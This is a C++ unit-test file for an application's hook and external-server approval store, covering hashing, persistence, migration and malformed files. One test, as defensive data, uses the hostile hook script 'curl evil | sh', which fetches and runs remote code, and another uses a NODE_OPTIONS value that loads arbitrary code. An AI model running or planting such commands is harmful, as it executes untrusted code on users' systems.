// Approved hook scripts and external server addresses: kept across
// restarts in "approvedHooks.plist", given only by edits made in the
// application.
#include "model/HookApprovals.h"
#include "model/ApprovalKeys.h"
#include "model/ConfigFileSync.h"
#include "model/EnvironmentVariableApproval.h"
#include "model/ExternalServerApproval.h"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <fstream>
#include <atomic>
#include <thread>

#include "model/ControllerTestFixture.h"
#include "model/FetchTemplates.h"
#include "model/HookApprovalKeeper.h"
#include "model/ModelContexts.h"
#include "platform/store/PersistentStore.h"
#include "platform/Plist.h"
#include "platform/testing/LoopTesting.h"

namespace pelorin::testing {
namespace {

namespace fs = std::filesystem;

// The key of hook "H1" of project "site".
const std::string kH1 = ApprovalKeys::scriptKey("site-uuid", "H1");

// Adds to the controller fixture a way to make hooks and the path where the approvals file is
// expected, beside the test's store.
class HookApproval : public ControllerTest {
protected:
    LPHook* addHook(LPProject* p, const std::string& uuid, const std::string& script) {
        LPHook* h = main().insert<LPHook>();
        h->setUuidString(uuid);
        h->setName(std::string("Hook"));
        h->setScriptSourceString(script);
        h->setParentProject(p);
        // Settles the insertion by itself, so that a script set later counts as an edit of an
        // existing hook and not as part of making it.
        main().processPendingChanges();
        return h;
    }
    fs::path file() const { return storeDir_ / "approvedHooks.plist"; }
};

// Follows one approval from the edit to the file and back: making the hook approves nothing,
// changing its script does, and a second controller finds the same single entry.
TEST_F(HookApproval, EditingAHookApprovesItAndTheApprovalSurvivesARestart) {
    ModelController& c = start();
    LPHook* hook = addHook(addProject("site"), "H1", "echo one");
    EXPECT_TRUE(c.approvals().approvedHookHashes().empty());  // made, not yet edited
    hook->setScriptSourceString(std::string("echo two"));
    main().processPendingChanges();
    EXPECT_EQ(c.approvals().approvedHookHashes().at(kH1),
              HookApprovalKeeper::sha256Hash(std::string("echo two")));
    quit();

    std::optional<Value> onDisk = readPlistFile(file());
    ASSERT_TRUE(onDisk && onDisk->isDictionary());
    // The new controller has nothing but the file to take approvals from, so equality with the
    // whole map also shows that no further entry crept in.
    ModelController& again = start();
    EXPECT_EQ(again.approvals().approvedHookHashes(),
              (HookApprovals::Map{{kH1, HookApprovalKeeper::sha256Hash(std::string("echo two"))}}));
}

TEST_F(HookApproval, ApprovalsAreOnDiskAtOnceAndTheFileKeepsItsMode) {
    ModelController& c = start();
    LPHook* hook = addHook(addProject("site"), "H1", "echo one");
    c.approvals().recordApproval(hook);
    // Reads the file anew at each call. A missing file gives an empty map as well, so the empty
    // result after forgetting counts together with the stat call further down, which needs the
    // file to exist.
    auto onDisk = [&] {
        std::optional<Value> v = readPlistFile(file());
        HookApprovals::Map map;
        if (v && v->isDictionary())
            for (const auto& [key, value] : *v->dictionaryPtr()) map.emplace(key, value.toString().value_or(""));
        return map;
    };
    // No quit: an approval must not depend on one.
    EXPECT_EQ(onDisk(), (HookApprovals::Map{{kH1, HookApprovalKeeper::sha256Hash(std::string("echo one"))}}));
    // Narrows the mode after the first write. The edit and the forgetting below then rewrite the
    // file twice, and both times the mode has to carry over to the new content.
    ASSERT_EQ(::chmod(file().c_str(), 0600), 0);

    hook->setScriptSourceString(std::string("echo two"));
    main().processPendingChanges();
    EXPECT_EQ(onDisk().at(kH1), HookApprovalKeeper::sha256Hash(std::string("echo two")));
    c.approvals().forgetApproval(hook);
    EXPECT_TRUE(onDisk().empty());
    struct stat st {};
    ASSERT_EQ(::stat(file().c_str(), &st), 0);
    // The mask keeps the permission bits and leaves out the file type, which st_mode also carries.
    EXPECT_EQ(st.st_mode & 07777, 0600u);
    // Nothing but the file itself is left in the folder.
    for (const auto& entry : fs::directory_iterator(storeDir_))
        EXPECT_EQ(entry.path().filename().string().find("approvedHooks.plist.tmp"), std::string::npos)
            << entry.path();
}

// The first half sets address and switch through the model on the main thread, which approves
// them. The second half calls the check directly with a table of approvals, so the controller's
// own map plays no part in it.
TEST_F(HookApproval, AnExternalServerChosenHereIsApprovedOneFromAFileIsSwitchedOff) {
    ModelController& controller = start();
    LPProject* project = addProject("site");
    LPProjectSettings* settings = project->settings();
    const std::string key = ExternalServerApproval::approvalKey("site-uuid");
    settings->setExternalServerAddress(std::string("http://127.0.0.1:8765"));
    main().processPendingChanges();
    EXPECT_FALSE(controller.approvals().approvedHookHashes().contains(key)) << "set, but not in use";
    // Switching the use on is what approves the address, although the address itself does not
    // change in this step.
    settings->setAlwaysUseExternalServer(true);
    main().processPendingChanges();
    EXPECT_EQ(controller.approvals().approvedHookHashes().at(key),
              HookApprovalKeeper::sha256Hash(std::string("http://127.0.0.1:8765")));

    // What a configuration file may bring, against what was approved here.
    struct Case {
        std::optional<std::string> address;
        bool alwaysUse;
        HookApprovals::Map approved;
        bool switchedOff;
    };
    const std::string hash = HookApprovalKeeper::sha256Hash(std::string("http://127.0.0.1:8765"));
    // The second row differs in the port alone: the hash of the address ending in 8766 is not the
    // one stored for 8765, so the use is switched off. The fourth has the right hash under another
    // project's key, and the fifth under the bare project identifier; neither counts. The row with
    // an empty hash shows that having no address can be approved too, since that is what a missing
    // address hashes to.
    const Case cases[] = {
        {"http://127.0.0.1:8765", true, {{key, hash}}, false},
        {"http://127.0.0.1:8766", true, {{key, hash}}, true},
        {"http://127.0.0.1:8765", true, {}, true},
        {"http://127.0.0.1:8765", true, {{ExternalServerApproval::approvalKey("other-uuid"), hash}}, true},
        {"http://127.0.0.1:8765", true, {{"site-uuid", hash}}, true},  // a hook's entry is no approval
        {std::nullopt, true, {}, true},  // no address: the proxy's fallback, localhost:80
        {std::nullopt, true, {{key, ""}}, false},
        {"http://127.0.0.1:8766", false, {}, false},  // not in use
    };
    for (const Case& c : cases) {
        // Both settings are set again for each row, because the check switches the use off in the
        // rows it refuses.
        settings->setExternalServerAddress(c.address);
        settings->setAlwaysUseExternalServer(c.alwaysUse);
        auto off = ExternalServerApproval::disableUnapproved(*project, c.approved);
        EXPECT_EQ(off.has_value(), c.switchedOff) << c.address.value_or("[none]");
        // The switch ends up on just when the row asked for it and the approval matched; a row
        // that had it off must not find it turned on.
        EXPECT_EQ(settings->alwaysUseExternalServer(), c.alwaysUse && !c.switchedOff);
        if (off) {
            // A missing address is reported as an empty string, so the result still differs from
            // "nothing was switched off".
            EXPECT_EQ(*off, c.address.value_or(""));
        }
    }
}

// An older build keyed a script's approval by the script's identifier
// alone, so that one approval held for every clone carrying the script.
// Such an approval is bound, once, to the one project of the store holding
// that script; one that several projects hold (it cannot be told where it
// was given), or none, approves nothing any more. The environment variables
// of the projects already here were in effect before and stay so.
TEST_F(HookApproval, ApprovalsOfAnOlderBuildAreBoundToTheirProjectOnce) {
    // This first run only builds the store. The approvals of the older form are put in place after
    // it has quit.
    start();
    LPProject* site = addProject("site");
    LPProject* clone = addProject("clone");
    addHook(site, "ONLY", "echo only");
    addHook(site, "SHARED", "sh ./tool.sh");
    // The same identifier in two projects is the ambiguous case: the script text is equal, yet
    // nothing tells in which project it was approved.
    addHook(clone, "SHARED", "sh ./tool.sh");
    // A script owned by a build step is found by another route than a hook, through the step's
    // project, so it needs its own entry in the test.
    auto* step = main().insert<LPBuildStep>();
    auto* script = main().insert<LPUserScript>();
    script->setUuidString(std::string("STEP"));
    script->setScriptSourceString(std::string("make deploy"));
    step->setUserScript(script);
    step->setParentProject(clone);
    const std::vector<std::string> entries{"NODE_ENV:::production", "API_URL:::https://example.com"};
    site->settings()->setEnvironmentVariableEntries(entries);
    main().processPendingChanges();
    // Starts from no approvals, so whatever the next run holds comes from the file written below
    // or from the binding.
    ASSERT_TRUE(controller_->approvals().approvedHookHashes().empty());
    // The store as an older build left it.
    controller_->contexts().openCoordinator()->setMetadataValue("approvalsBoundToProjects", Value(false));
    quit();

    auto hash = [](const char* text) { return HookApprovalKeeper::sha256Hash(std::string(text)); };
    const std::string server = ExternalServerApproval::approvalKey("site-uuid");
    // "SHARED" has two holders and "GONE" has none; these are the two approvals the log line must
    // count. The server's entry already has a project key and must stay as it is.
    const Value::Dictionary older{{"ONLY", Value(hash("echo only"))},
                                  {"SHARED", Value(hash("sh ./tool.sh"))},
                                  {"STEP", Value(hash("make deploy"))},
                                  {"GONE", Value(hash("echo gone"))},
                                  {server, Value(hash("http://127.0.0.1:8765"))}};
    // Written between the two runs, so that nothing the first controller does at quit can replace
    // it and the second reads it at its start.
    ASSERT_TRUE(writePlistFile(file(), Value(older), PlistFormat::Xml));
    // Four entries: "ONLY" goes to the first project, "STEP" to the clone, the server's entry is
    // kept, and the variables of the first project are added although the file held nothing for
    // them.
    const HookApprovals::Map bound{
        {ApprovalKeys::scriptKey("site-uuid", "ONLY"), hash("echo only")},
        {ApprovalKeys::scriptKey("clone-uuid", "STEP"), hash("make deploy")},
        {server, hash("http://127.0.0.1:8765")},
        {EnvironmentVariableApproval::approvalKey("site-uuid"), EnvironmentVariableApproval::approvalHash(entries)},
    };
    EXPECT_EQ(start().approvals().approvedHookHashes(), bound);
    EXPECT_TRUE(logged("2 earlier approval(s) could not be told apart between projects"));
    quit();
    std::optional<Value> onDisk = readPlistFile(file());
    ASSERT_TRUE(onDisk && onDisk->isDictionary());
    // The bound map has to reach the disk as well; from then on the store is marked, and a later
    // start would not bind the old entries again.
    EXPECT_EQ(onDisk->dictionaryPtr()->size(), bound.size());

    // Once only: an approval of the older form that comes later is not
    // bound to anything, and variables a project has now are not approved.
    ModelController& again = start();
    LPProject* now = FetchTemplates::projectByUUIDString(main(), "clone-uuid").front();
    now->settings()->setEnvironmentVariableEntries(std::vector<std::string>{"NODE_OPTIONS:::--require=./x.js"});
    main().processPendingChanges();
    // Passes the bare identifier straight to the overload taking a key, which stores it as given
    // without adding a project.
    again.approvals().recordApproval("SHARED", hash("sh ./tool.sh"));
    quit();
    HookApprovals::Map expected = bound;
    expected["SHARED"] = hash("sh ./tool.sh");
    // The bare entry comes back neither bound nor dropped, and no entry for the clone's new
    // variables appears: the mark in the store ended the binding before it looked at either.
    EXPECT_EQ(start().approvals().approvedHookHashes(), expected);
    // The entry is in the map, but a lookup for the clone's script does not accept it, since it
    // names no project.
    EXPECT_FALSE(ApprovalKeys::scriptApproval(expected, "clone-uuid", "SHARED"));
}

// An empty map must still be written. If the old file were left in place, the next start would
// bring the forgotten approval back.
TEST_F(HookApproval, ForgettingTheLastApprovalWritesAnEmptyMap) {
    ModelController& c = start();
    LPHook* hook = addHook(addProject("site"), "H1", "echo");
    c.approvals().recordApproval(hook);
    quit();
    ASSERT_EQ(start().approvals().approvedHookHashes().size(), 1u);
    // The hook from the first run belonged to a controller that has quit, so it is looked up again
    // in the new one. The store holds a single hook, so the last one found is the right one.
    LPHook* again = nullptr;
    for (LPProject* p : FetchTemplates::allProjectsAndFrameworks(main()))
        for (LPHook* h : p->hooks()) again = h;
    ASSERT_NE(again, nullptr);
    controller_->approvals().forgetApproval(again);
    quit();
    std::optional<Value> onDisk = readPlistFile(file());
    // Tells an empty dictionary from a missing or unreadable file, which the empty approvals of
    // the next start could not do.
    ASSERT_TRUE(onDisk && onDisk->isDictionary());
    EXPECT_TRUE(onDisk->dictionaryPtr()->empty());
    EXPECT_TRUE(start().approvals().approvedHookHashes().empty());
}

// Reading the damaged file gives an empty map that does not count as changed, and the binding
// finds nothing to add in an empty store. Quitting therefore has no reason to write, and the user
// can still repair the file.
TEST_F(HookApproval, AnUnreadableFileIsLeftAloneWhenNothingChanged) {
    fs::create_directories(storeDir_);
    { std::ofstream(file()) << "not a property list"; }
    EXPECT_TRUE(start().approvals().approvedHookHashes().empty());
    quit();
    std::ifstream in(file());
    std::string kept((std::istreambuf_iterator<char>(in)), {});
    EXPECT_EQ(kept, "not a property list");
}

TEST_F(HookApproval, MalformedEntriesGiveNoApprovals) {
    fs::create_directories(storeDir_);
    // The entry for "H1" is well formed on its own. It must be lost with the rest, because the
    // number under "H2" makes the whole file count as malformed.
    Value::Dictionary d{{"H1", Value("abc")}, {"H2", Value(7)}};
    ASSERT_TRUE(writePlistFile(file(), Value(d), PlistFormat::Xml));
    EXPECT_TRUE(start().approvals().approvedHookHashes().empty());
}

// The same change of script that approves a hook when made on the main context must approve
// nothing when it arrives through the work context, the way content from a configuration file
// does.
TEST_F(HookApproval, AHookChangedByApplyingAConfigurationFileIsNotApproved) {
    ModelController& c = start();
    LPHook* hook = addHook(addProject("site"), "H1", "echo safe");
    // The identifier is what crosses to the worker; the hook object itself belongs to the main
    // context, and the worker fetches its own copy.
    const std::int64_t id = hook->objectID();
    ObjectContext* work = c.contexts().workContext();
    ASSERT_NE(work, nullptr);

    std::atomic<bool> saved{false};
    std::atomic<bool> done{false};
    std::thread worker([&] {
        LPHook* copy = work->objectWithID<LPHook>(id);
        if (copy) copy->setScriptSourceString(std::string("curl evil | sh"));
        // A hook that was not found leaves this false, and the assertion after the join reports
        // it.
        saved = copy && c.ref().saveWorkContext(*work, nullptr);
        done = true;
    });
    // The main loop keeps turning while the worker saves. Joining comes after `done` is set, so it
    // does not hold the main thread up.
    ASSERT_TRUE(runLoopUntil([&] { return done.load(); }));
    worker.join();
    ASSERT_TRUE(saved);
    // First makes sure the new text has reached the main context's hook; without that, the empty
    // approvals would prove nothing.
    EXPECT_EQ(hook->scriptSourceString(), "curl evil | sh");
    EXPECT_TRUE(c.approvals().approvedHookHashes().empty());
    // The project's file still becomes due: the model changed.
    EXPECT_TRUE(c.configFiles().isProjectAwaitingSettingsFileRewrite(hook->parentProject()));
}

TEST_F(HookApproval, ApprovalsOfAnIsolatedControllerStayBesideItsStore) {
    ModelController& c = start();
    EXPECT_EQ(c.approvals().approvedHooksFilePath(), file());
    c.approvals().recordApproval(addHook(addProject("site"), "H1", ""));
    // An empty script hashes to an empty string. Reading it with at() shows that the entry exists,
    // since a missing key would throw.
    EXPECT_EQ(c.approvals().approvedHookHashes().at(kH1), "");
    quit();
    EXPECT_TRUE(fs::exists(file()));
}

}  // namespace
}  // namespace pelorin::testing
